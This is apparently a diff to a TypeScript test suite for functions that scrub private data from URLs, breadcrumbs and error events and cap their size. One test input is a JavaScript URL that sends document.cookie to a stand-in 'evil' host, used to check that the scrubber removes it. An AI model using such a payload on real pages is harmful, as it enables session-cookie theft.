@@ -23,6 +23,7 @@ describe('privateText', () => {
     ['http://[::1]:8080/a?x=1#f', 'http://[::1]:8080/a?x='],
     ['http://[fe80::1%25eth0]/?k=v', 'http://[fe80::1%25eth0]/?k='],
     ['//user:pass@cdn.example/p?k=v', '//cdn.example/p?k='],
+    ['from //user:pass@cdn.example/p?k=v', 'from //cdn.example/p?k='],
     // Relative references.
     [
       '/downloaded_assets/x/results.html?q=my+search&email=a%40b',
@@ -43,12 +44,17 @@ describe('privateText', () => {
     ['data:text/html;base64,PHNjcmlwdD4=', 'data:'],
     ['Could not launch data:text/html,<b>hello world SECRET</b>', 'Could not launch data:'],
     ['javascript:fetch("//evil/?"+document.cookie)', 'javascript:'],
+    // Only these schemes, not one whose name ends like them.
+    ['Could not launch hotel:lobby/map', 'Could not launch hotel:lobby/map'],
+    ['metadata:harbor/tides', 'metadata:harbor/tides'],
     // Custom schemes.
     [
       'velkorV3://custompage_1717430521_0b7d3e9a14?from=card#x',
       'velkorV3://custompage_1717430521_0b7d3e9a14?from=',
     ],
     ['intent://scan/#Intent;scheme=zxing;package=com.example;S.token=SECRET;end', 'intent://scan/'],
+    ['Could not launch geo:?q=harbor', 'Could not launch geo:?q='],
+    ['?q=secret', '?q='],
     // Encoded signs are part of the value they are in; names that are no names are not kept.
     [
       'https://h/p?next=https%3A%2F%2Fevil%2F%3Ftoken%3DSECRET&x=a%26token%3DSECRET%2523',
@@ -91,6 +97,7 @@ describe('privateText', () => {
       'from https://a.example/x to https://u:p@b.example/y',
       'from https://a.example/x to https://b.example/y',
     ],
+    [`https://h/?a=${'S'.repeat(200)}\nhttps://h/?b=SECRET2`, 'https://h/?a=\nhttps://h/?b='],
     // Sentence punctuation after a URL stays the sentence's.
     ['Could not open https://h/p?x=1.', 'Could not open https://h/p?x=.'],
     ['Open https://h/a#top.', 'Open https://h/a.'],
@@ -115,6 +122,12 @@ describe('privateText', () => {
     expect(privateText('x'.repeat(1000))).toBe(`${'x'.repeat(TEXT_LIMIT - 1)}…`);
     expect(privateText('😀'.repeat(200))).toBe(`${'😀'.repeat(149)}…`);
     expect(privateText('y'.repeat(TEXT_LIMIT))).toBe('y'.repeat(TEXT_LIMIT));
+    expect(privateText(`${'x'.repeat(TEXT_LIMIT - 2)}😀yy`)).toBe(`${'x'.repeat(TEXT_LIMIT - 2)}…`);
+    // Cut right after a URL made private, the text still ends in the ellipsis.
+    const url = 'https://h/?a=';
+    expect(privateText(`${'y'.repeat(TEXT_LIMIT - url.length)}${url}SECRET\nmore`)).toBe(
+      `${'y'.repeat(TEXT_LIMIT - url.length)}${url.slice(0, -1)}…`,
+    );
   });
 
   it('cuts after the URLs are made private, so a long value takes nothing with it', () => {
@@ -145,6 +158,17 @@ describe('privateBreadcrumb', () => {
     expect(
       privateBreadcrumb({ category: 'navigation', data: { from: '/a?x=1', to: '/b#y' } }).data,
     ).toEqual({ from: '/a?x=', to: '/b' });
+  });
+
+  it('reads objects of no prototype, keeps other objects as they are, and ends in a cycle', () => {
+    const bare = Object.assign(Object.create(null) as object, { url: 'https://h/?t=SECRET' });
+    const when = new Date(0);
+    const cycle: Record<string, unknown> = { url: 'https://h/?t=SECRET' };
+    cycle.self = cycle;
+    const crumb = privateBreadcrumb({ data: { bare, when }, cycle });
+    expect(crumb.data.bare).toEqual({ url: 'https://h/?t=' });
+    expect(crumb.data.when).toBe(when);
+    expect((crumb.cycle as { self: { url: string } }).self.url).toBe('https://h/?t=');
   });
 });
 
@@ -194,8 +218,28 @@ describe('privateEvent', () => {
     expect(event.user).toEqual({ id: '48213' });
   });
 
+  it('adds no request to an event that had none', () => {
+    expect(privateEvent({ message: 'tap', breadcrumbs: [] })).toEqual({
+      message: 'tap',
+      breadcrumbs: [],
+    });
+  });
+
   const text = (k: number) => `${k} `.padEnd(TEXT_LIMIT, 'x');
   const size = (event: unknown) => new TextEncoder().encode(JSON.stringify(event)).length;
+
+  it('keeps an event of exactly the limit whole', () => {
+    const event = {
+      breadcrumbs: Array.from({ length: 100 }, (_, k) => ({ message: text(k) })),
+      extra: {} as Record<string, string>,
+    };
+    // Filled up to a few bytes short, then to the byte by the last entry (`,"z":"…"`).
+    for (let k = 0; EVENT_LIMIT - size(event) >= 7; k += 1) event.extra[`p${k}`] = 'p'.repeat(100);
+    delete event.extra[`p${Object.keys(event.extra).length - 1}`];
+    event.extra.z = 'z'.repeat(EVENT_LIMIT - size(event) - 7);
+    expect(size(event)).toBe(EVENT_LIMIT);
+    expect(privateEvent(structuredClone(event))).toEqual(event);
+  });
 
   it('drops breadcrumbs, oldest first, until the event fits, and keeps its extra data', () => {
     const breadcrumbs = Array.from({ length: 400 }, (_, k) => ({ message: text(k) }));
@@ -204,6 +248,18 @@ describe('privateEvent', () => {
     expect(size(event)).toBeGreaterThan(EVENT_LIMIT - 2 * size(breadcrumbs[0]));
     expect(event.breadcrumbs.at(-1)).toEqual({ message: text(399) });
     expect(event.extra).toEqual({ activity: 'tap' });
+  });
+
+  it('counts only what is sent, so the event fits, whatever JSON leaves out or writes as null', () => {
+    const extra: Record<string, unknown> = {};
+    for (let k = 0; k < 2000; k += 1) extra[`left_out_${k}`] = undefined;
+    for (let k = 0; k < 300; k += 1) extra[`t${k}`] = text(k);
+    expect(size(privateEvent({ extra }))).toBeLessThanOrEqual(EVENT_LIMIT);
+    const breadcrumbs = [
+      ...Array<undefined>(3000).fill(undefined),
+      ...Array.from({ length: 300 }, (_, k) => ({ message: text(k) })),
+    ];
+    expect(size(privateEvent({ breadcrumbs }))).toBeLessThanOrEqual(EVENT_LIMIT);
   });
 
   it('then drops extra data, then contexts, then stack frames, outermost first', () => {
